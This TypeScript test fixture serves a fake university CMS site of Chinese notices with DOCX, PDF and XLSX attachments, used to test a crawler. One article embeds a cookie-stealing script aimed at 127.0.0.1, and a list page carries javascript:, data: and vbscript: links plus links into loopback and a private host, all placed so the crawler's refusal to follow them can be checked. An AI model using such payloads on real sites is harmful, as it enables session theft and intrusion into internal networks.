// The fixture CMS site: university department sites in the Sudy site CMS's
// markup, served on the local test network (one test server stands for all
// hosts; the Host header picks the site).
//
// - `startCmsSite(build, options?)` starts a server and builds the site with
//   the server's addresses; it answers the site's pages and files and 404 for
//   everything else, optionally after a fixed latency, and keeps request
//   statistics (peak concurrency overall and per host).
// - `buildFixtureCmsSite` is the hand-written site of the crawler tests:
//   sources gs and law (public) and kyc (campus only), list pages 1 to 3, one
//   article listed by two sources, a WeChat link, articles with DOCX, PDF and
//   XLSX attachments whose words occur nowhere else, deadlines in bodies, and
//   a hostile list page and article (scripts, javascript: and data: links,
//   links into 127.0.0.1 and a private host).
// - `buildGeneratedCmsSite` makes N sources x P pages x A articles (benchmark,
//   concurrency tests).
import type http from 'node:http';
import type { SourceRegistryEntry } from '../../../shared/seed-types';
import { FIXTURE_DOC_WORDS, makeDocx, makePdf, makeWorkbook } from '../../../scripts/make-fixture-docs';
import { TEST_HOSTS, startTestServer, type TestServer } from '../test-network';
import { renderArticlePage, renderListPage, type ListItem } from './pages';

export { renderArticlePage, renderListPage } from './pages';
export { FIXTURE_DOC_WORDS } from '../../../scripts/make-fixture-docs';

interface Resource {
  readonly status: number;
  readonly contentType: string;
  readonly body: Buffer;
}

/** The pages and files of the site, by host (without port) and path. */
export class CmsSite {
  private readonly resources = new Map<string, Resource>();

  put(host: string, path: string, body: string | Buffer, contentType = 'text/html; charset=utf-8', status = 200): void {
    this.resources.set(`${host.toLowerCase()}${path}`, {
      status,
      contentType,
      body: typeof body === 'string' ? Buffer.from(body, 'utf8') : body,
    });
  }

  get(host: string, path: string): Resource | undefined {
    return this.resources.get(`${host.toLowerCase()}${path}`);
  }
}

export interface SiteAddresses {
  /** Address of a path under a host of the test network, with the server's port. */
  url(host: string, path?: string): string;
  /** The server's own loopback origin, e.g. "https://127.0.0.1:4321". */
  readonly origin: string;
}

export interface BuiltSite<F> {
  readonly site: CmsSite;
  readonly sources: readonly SourceRegistryEntry[];
  readonly facts: F;
}

export interface CmsSiteStats {
  /** Most requests open at the same time, over all hosts. */
  peakOverall: number;
  /** Most requests open at the same time, per host. */
  readonly peakPerHost: Map<string, number>;
  /** Requests per host. */
  readonly countPerHost: Map<string, number>;
}

export interface CmsSiteServer<F> extends BuiltSite<F> {
  readonly server: TestServer;
  readonly stats: CmsSiteStats;
  /** Paths requested under a host, in order. */
  pathsRequested(host: string): string[];
  close(): Promise<void>;
}

export interface CmsSiteServerOptions {
  readonly https?: boolean;
  /** Wait before each answer, ms. */
  readonly latencyMs?: number;
}

const hostOf = (req: http.IncomingMessage): string => {
  const raw = (req.headers.host ?? '').toLowerCase();
  return raw.startsWith('[') ? raw.slice(0, raw.indexOf(']') + 1) : raw.replace(/:\d+$/, '');
};

export async function startCmsSite<F>(
  build: (addresses: SiteAddresses) => BuiltSite<F>,
  options: CmsSiteServerOptions = {},
): Promise<CmsSiteServer<F>> {
  let built: BuiltSite<F> | null = null;
  const stats: CmsSiteStats = { peakOverall: 0, peakPerHost: new Map(), countPerHost: new Map() };
  const active = new Map<string, number>();
  let activeOverall = 0;
  const latency = options.latencyMs ?? 0;

  const server = await startTestServer({
    https: options.https ?? true,
    handler: async (req, res) => {
      const host = hostOf(req);
      activeOverall += 1;
      active.set(host, (active.get(host) ?? 0) + 1);
      stats.peakOverall = Math.max(stats.peakOverall, activeOverall);
      stats.peakPerHost.set(host, Math.max(stats.peakPerHost.get(host) ?? 0, active.get(host) ?? 0));
      stats.countPerHost.set(host, (stats.countPerHost.get(host) ?? 0) + 1);
      try {
        if (latency > 0) await new Promise((r) => setTimeout(r, latency));
        const path = (req.url ?? '/').split('?')[0];
        const resource = built?.site.get(host, path);
        if (!resource) {
          res.writeHead(404, { 'content-type': 'text/html; charset=utf-8' });
          res.end('<html><body><h1>404 Not Found</h1></body></html>');
          return;
        }
        res.writeHead(resource.status, { 'content-type': resource.contentType, 'content-length': resource.body.length });
        res.end(resource.body);
      } finally {
        activeOverall -= 1;
        active.set(host, (active.get(host) ?? 1) - 1);
      }
    },
  });
  built = build({ url: (host, path = '/') => server.url(host, path), origin: server.origin });
  const current = built;
  return {
    ...current,
    server,
    stats,
    pathsRequested(host: string) {
      return server.requests.filter((r) => r.host.toLowerCase().replace(/:\d+$/, '') === host.toLowerCase()).map((r) => r.path);
    },
    close: () => server.close(),
  };
}

// ---------------------------------------------------------------------------
// The hand-written fixture site

export const FIXTURE_HOSTS = Object.freeze({
  gs: 'gs.zelvo.edu.cn',
  law: 'law.zelvo.edu.cn',
  kyc: 'kyc.zelvo.edu.cn',
  privateName: TEST_HOSTS.private[0],
});

for (const host of [FIXTURE_HOSTS.gs, FIXTURE_HOSTS.law, FIXTURE_HOSTS.kyc]) {
  if (!TEST_HOSTS.university.includes(host)) throw new Error(`fixture host ${host} is not a test network host`);
}

const DOCX_MIME = 'application/vnd.openxmlformats-officedocument.wordprocessingml.document';
const XLSX_MIME = 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet';

interface ArticleSpec {
  readonly key: string;
  readonly host: string;
  readonly path: string;
  readonly title: string;
  readonly date: string;
  readonly paragraphs: readonly string[];
  readonly attachments?: readonly { href: string; text: string }[];
  readonly extraHtml?: string;
}

export interface FixtureFacts {
  /** Absolute article addresses by key (G1..G8, L1, L2, K1..K3). */
  readonly articles: Readonly<Record<string, string>>;
  readonly titles: Readonly<Record<string, string>>;
  /** The WeChat article linked from law's first list page. */
  readonly wechatUrl: string;
  /** Addresses the crawler must never request. */
  readonly forbiddenUrls: readonly string[];
  /** Keys by list page: which articles a sync (pages 1-2) and a backfill (page 3) meet. */
  readonly publicSyncKeys: readonly string[];
  readonly campusSyncKeys: readonly string[];
  readonly backfillKeys: readonly string[];
  /** Words of the documents, found nowhere else, and the article that carries each. */
  readonly documentWords: Readonly<Record<'docx' | 'pdf' | 'xlsx', { word: string; articleKey: string }>>;
  /** Deadlines the bodies state, as extracted. */
  readonly deadlines: Readonly<Record<string, string>>;
}

export function buildFixtureCmsSite(addresses: SiteAddresses): BuiltSite<FixtureFacts> {
  const site = new CmsSite();
  const { gs, law, kyc, privateName } = FIXTURE_HOSTS;
  const abs = (host: string, path: string) => addresses.url(host, path);
  const loopback = (path: string) => `${addresses.origin}${path}`;

  const articles: ArticleSpec[] = [
    {
      key: 'G1',
      host: gs,
      path: '/2025/0301/c1201a1001/page.htm',
      title: '关于开展2025年度研究生国家奖学金评审工作的通知',
      date: '2025-03-01',
      paragraphs: [
        '各培养单位：',
        '根据学校评审办法，现启动本年度研究生国家奖学金评审。请于2025年3月20日17:00前将申请表发送至学院邮箱。',
        '申请材料：1. 国家奖学金申请表；2. 成绩单（盖章）',
      ],
      attachments: [{ href: '/_upload/article/files/5a/1c/a1b2c3d4-apply.docx', text: '国家奖学金申请表' }],
    },
    {
      key: 'G2',
      host: gs,
      path: '/2025/0303/c1201a1002/page.htm',
      title: '2025年春季学期学术讲座安排',
      date: '2025-03-03',
      paragraphs: ['本学期学术讲座安排见附件，欢迎全体研究生参加。'],
      attachments: [{ href: '/_upload/article/files/5a/1d/e5f6.pdf', text: '讲座日程' }],
    },
    {
      key: 'G3',
      host: gs,
      path: '/2025/0304/c1201a1003/page.htm',
      title: '研究生教务系统维护通知',
      date: '2025-03-04',
      paragraphs: ['系统将于本周六凌晨维护，届时暂停访问。'],
    },
    {
      key: 'G4',
      host: gs,
      path: '/2025/0210/c1201a1004/page.htm',
      title: '2025年硕士研究生复试名单公示',
      date: '2025-02-10',
      paragraphs: ['现将复试名单予以公示，详见附件。'],
      attachments: [{ href: '/_upload/article/files/5a/1e/list.xlsx', text: '复试名单' }],
    },
    { key: 'G5', host: gs, path: '/2025/0205/c1201a1005/page.htm', title: '研究生宿舍调整安排', date: '2025-02-05', paragraphs: ['宿舍调整安排如下。'] },
    { key: 'G6', host: gs, path: '/2025/0115/c1201a1006/page.htm', title: '寒假离校安全提示', date: '2025-01-15', paragraphs: ['请同学们注意离校安全。'] },
    { key: 'G7', host: gs, path: '/2025/0110/c1201a1007/page.htm', title: '研究生学籍信息核对', date: '2025-01-10', paragraphs: ['请核对个人学籍信息。'] },
    {
      key: 'G8',
      host: gs,
      path: '/2025/0302/c1202a1008/page.htm',
      title: '法学前沿论坛第三期预告',
      date: '2025-03-02',
      paragraphs: ['本期论坛邀请校外专家主讲。'],
    },
    {
      key: 'L1',
      host: law,
      path: '/2025/0305/c1301a2001/page.htm',
      title: '法学院模拟法庭竞赛报名通知',
      date: '2025-03-05',
      paragraphs: ['报名时间：3月1日至3月15日17:00，逾期不候。', '联系人：王老师'],
    },
    {
      key: 'L2',
      host: law,
      path: '/2025/0306/c1301a2002/page.htm',
      title: '法学院实习基地招聘说明会',
      date: '2025-03-06',
      paragraphs: ['说明会安排见下。'],
      attachments: [
        { href: loopback('/_upload/article/files/evil/steal.pdf'), text: '本机附件' },
        { href: abs(privateName, '/_upload/article/files/evil/intranet.docx'), text: '内网附件' },
        { href: 'http://127.0.0.1/_upload/article/files/evil/plain.pdf', text: '明文本机附件' },
        { href: '/_upload/article/files/6b/2a/notes.txt', text: '说明会须知' },
      ],
      extraHtml:
        '<script>document.location="http://127.0.0.1/steal?c="+document.cookie</script>' +
        '<a href="javascript:alert(1)">报名表.pdf</a><a href="data:application/pdf;base64,JVBERi0=">表格.pdf</a>',
    },
    {
      key: 'K1',
      host: kyc,
      path: '/2025/0302/c1401a3001/page.htm',
      title: '2025年度国家社科基金项目申报通知',
      date: '2025-03-02',
      paragraphs: ['申报截止：2025-04-10 17:00，请各单位做好组织工作。'],
    },
    { key: 'K2', host: kyc, path: '/2025/0303/c1401a3002/page.htm', title: '科研经费报销说明', date: '2025-03-03', paragraphs: ['报销流程见科研处主页。'] },
    {
      key: 'K3',
      host: kyc,
      path: '/2025/0220/c1401a3003/page.htm',
      title: '横向课题结项材料提交通知',
      date: '2025-02-20',
      paragraphs: ['请于3月31日前提交结项材料。'],
    },
  ];

  const byKey = new Map(articles.map((a) => [a.key, a]));
  const item = (key: string, absolute = false): ListItem => {
    const a = byKey.get(key)!;
    return { href: absolute ? abs(a.host, a.path) : a.path, title: a.title, date: a.date };
  };

  for (const a of articles) {
    site.put(
      a.host,
      a.path,
      renderArticlePage({ siteName: a.host, title: a.title, date: a.date, paragraphs: a.paragraphs, attachments: a.attachments, extraHtml: a.extraHtml }),
    );
  }

  // Documents.
  const docs = {
    docx: makeDocx(['研究生国家奖学金申请表', `推荐项目代号：${FIXTURE_DOC_WORDS.docx}`, '申请人签字：']),
    pdf: makePdf([['Lecture schedule 2025', `主讲嘉宾代号：${FIXTURE_DOC_WORDS.pdf}`, '⽣活与⼯作的平衡']]),
    xlsx: makeWorkbook([{ name: '复试名单', rows: [['序号', '姓名', '备注'], [1, '张三', FIXTURE_DOC_WORDS.xlsx], [2, '李四', '']] }]),
  };
  site.put(gs, '/_upload/article/files/5a/1c/a1b2c3d4-apply.docx', docs.docx, DOCX_MIME);
  site.put(gs, '/_upload/article/files/5a/1d/e5f6.pdf', docs.pdf, 'application/pdf');
  site.put(gs, '/_upload/article/files/5a/1e/list.xlsx', docs.xlsx, XLSX_MIME);
  site.put(law, '/_upload/article/files/6b/2a/notes.txt', '请着正装参加说明会。', 'text/plain; charset=utf-8');

  // Where hostile links lead: served, so that a request there would show.
  const forbiddenPaths = ['/2025/0306/c1301a2098/page.htm', '/2025/0306/c1301a2097/page.htm'];
  site.put('127.0.0.1', forbiddenPaths[0], renderArticlePage({ siteName: '本机', title: '本机页面', date: '2025-03-06', paragraphs: ['不应被抓取'] }));
  site.put(privateName, forbiddenPaths[1], renderArticlePage({ siteName: '内网', title: '内网页面', date: '2025-03-06', paragraphs: ['不应被抓取'] }));
  site.put('127.0.0.1', '/_upload/article/files/evil/steal.pdf', docs.pdf, 'application/pdf');
  site.put(privateName, '/_upload/article/files/evil/intranet.docx', docs.docx, DOCX_MIME);

  // Lists of gs: tzgg (pages 1-3; page 4 absent) and one column without paging.
  const gsName = '泽沃大学研究生院';
  site.put(gs, '/tzgg/list.htm', renderListPage({ siteName: gsName, columnName: '通知公告', items: ['G1', 'G2', 'G3'].map((k) => item(k)), nextHref: '/tzgg/list2.htm' }));
  site.put(gs, '/tzgg/list2.htm', renderListPage({ siteName: gsName, columnName: '通知公告', items: ['G4', 'G5'].map((k) => item(k)), nextHref: '/tzgg/list3.htm' }));
  site.put(gs, '/tzgg/list3.htm', renderListPage({ siteName: gsName, columnName: '通知公告', items: ['G6', 'G7'].map((k) => item(k)), nextHref: '/tzgg/list4.htm' }));
  site.put(gs, '/xsdt/index.htm', renderListPage({ siteName: gsName, columnName: '学术动态', items: [item('G8')] }));
  site.put(gs, '/xsdt/index2.htm', renderListPage({ siteName: gsName, columnName: '学术动态', items: [item('G6')] }));

  // Lists of law: page 1 holds gs's G1 as well and a WeChat article; page 2 is hostile.
  const wechatUrl = 'https://mp.weixin.qq.com/s/ZelvoLawReadingClub01';
  const lawName = '泽沃大学法学院';
  site.put(
    law,
    '/xwdt/list.htm',
    renderListPage({
      siteName: lawName,
      columnName: '新闻动态',
      items: [item('L1'), item('G1', true), { href: 'http://mp.weixin.qq.com/s/ZelvoLawReadingClub01#wechat_redirect', title: '法学院读书会招募（公众号）', date: '2025-03-04' }],
      nextHref: '/xwdt/list2.htm',
    }),
  );
  site.put(
    law,
    '/xwdt/list2.htm',
    renderListPage({
      siteName: lawName,
      columnName: '新闻动态',
      items: [
        item('L2'),
        { href: `${addresses.origin}${forbiddenPaths[0]}`, title: '本机文章链接' },
        { href: abs(privateName, forbiddenPaths[1]), title: '内网文章链接' },
        { href: `http://127.0.0.1${forbiddenPaths[0]}`, title: '明文本机文章' },
      ],
      extraHtml:
        '<script>var a = "<a href=\\"/2025/0307/c1301a2090/page.htm\\">脚本内链接</a>";</script>' +
        '<noscript><a href="/2025/0307/c1301a2091/page.htm">noscript 链接</a></noscript>' +
        `<a href="javascript:location.href='/2025/0307/c1301a2092/page.htm'">脚本协议链接</a>` +
        '<a href="data:text/html;base64,PGgxPng8L2gxPg==/2025/0307/c1301a2093/page.htm">数据链接</a>' +
        '<a href="vbscript:msgbox(1)">vb</a><a href="mailto:law@zelvo.edu.cn">邮件</a>',
    }),
  );

  // Lists of kyc (campus only).
  const kycName = '泽沃大学科研处';
  site.put(kyc, '/tzgg/list.htm', renderListPage({ siteName: kycName, columnName: '通知公告', items: [item('K1'), item('K2')], nextHref: '/tzgg/list2.htm' }));
  site.put(kyc, '/tzgg/list2.htm', renderListPage({ siteName: kycName, columnName: '通知公告', items: [item('K3')] }));

  const sources: SourceRegistryEntry[] = [
    { id: 'gs', name: '研究生院', baseUrl: abs(gs, '/'), listPaths: ['tzgg/list.htm', 'xsdt/index.htm'], tier: 'public', group: 'department' },
    { id: 'law', name: '法学院', baseUrl: abs(law, '/').replace(/\/$/, ''), listPaths: ['/xwdt/list.htm'], tier: 'public', group: 'school' },
    { id: 'kyc', name: '科研处', baseUrl: abs(kyc, '/'), listPaths: ['tzgg/list.htm'], tier: 'campus', group: 'department' },
  ];

  const urls = Object.fromEntries(articles.map((a) => [a.key, abs(a.host, a.path)]));
  const titles = Object.fromEntries(articles.map((a) => [a.key, a.title]));
  const facts: FixtureFacts = {
    articles: urls,
    titles,
    wechatUrl,
    forbiddenUrls: [
      `${addresses.origin}${forbiddenPaths[0]}`,
      abs(privateName, forbiddenPaths[1]),
      `${addresses.origin}/_upload/article/files/evil/steal.pdf`,
      abs(privateName, '/_upload/article/files/evil/intranet.docx'),
    ],
    publicSyncKeys: ['G1', 'G2', 'G3', 'G4', 'G5', 'G8', 'L1', 'L2'],
    campusSyncKeys: ['K1', 'K2', 'K3'],
    backfillKeys: ['G6', 'G7'],
    documentWords: {
      docx: { word: FIXTURE_DOC_WORDS.docx, articleKey: 'G1' },
      pdf: { word: FIXTURE_DOC_WORDS.pdf, articleKey: 'G2' },
      xlsx: { word: FIXTURE_DOC_WORDS.xlsx, articleKey: 'G4' },
    },
    deadlines: { G1: '2025-03-20T17:00:00', L1: '2025-03-15T17:00:00', K1: '2025-04-10T17:00:00', K3: '2025-03-31T17:00:00' },
  };
  return { site, sources, facts };
}

// ---------------------------------------------------------------------------
// Generated sites

export interface GeneratedSiteShape {
  readonly sources: number;
  readonly pages: number;
  readonly articlesPerPage: number;
  /** Tier of every source (public by default). */
  readonly tier?: 'public' | 'campus';
}

export interface GeneratedFacts {
  readonly hosts: readonly string[];
  readonly articleCount: number;
}

/** Host names of generated sources; pass them as `publicNames` to the test router. */
export function generatedHosts(count: number): string[] {
  return Array.from({ length: count }, (_, i) => `site${String(i + 1).padStart(2, '0')}.zelvo.edu.cn`);
}

export function buildGeneratedCmsSite(shape: GeneratedSiteShape): (addresses: SiteAddresses) => BuiltSite<GeneratedFacts> {
  return (addresses) => {
    const site = new CmsSite();
    const hosts = generatedHosts(shape.sources);
    const sources: SourceRegistryEntry[] = [];
    hosts.forEach((host, s) => {
      for (let page = 1; page <= shape.pages; page += 1) {
        const items: ListItem[] = [];
        for (let n = 1; n <= shape.articlesPerPage; n += 1) {
          const day = String(((page * 7 + n) % 28) + 1).padStart(2, '0');
          const path = `/2025/03${day}/c${100 + s}a${page * 1000 + n}/page.htm`;
          const title = `第${s + 1}个单位第${page}页第${n}条通知`;
          items.push({ href: path, title, date: `2025-03-${day}` });
          site.put(
            host,
            path,
            renderArticlePage({
              siteName: host,
              title,
              date: `2025-03-${day}`,
              paragraphs: [`这是${title}的正文。请于2025年4月${(n % 28) + 1}日前提交材料。`, '1. 申请表一份'],
            }),
          );
        }
        const listPath = page === 1 ? '/tzgg/list.htm' : `/tzgg/list${page}.htm`;
        site.put(host, listPath, renderListPage({ siteName: host, columnName: '通知公告', items, nextHref: `/tzgg/list${page + 1}.htm` }));
      }
      sources.push({
        id: `site${s + 1}`,
        name: `单位${s + 1}`,
        baseUrl: addresses.url(host, '/'),
        listPaths: ['tzgg/list.htm'],
        tier: shape.tier ?? 'public',
        group: 'department',
      });
    });
    return { site, sources, facts: { hosts, articleCount: shape.sources * shape.pages * shape.articlesPerPage } };
  };
}
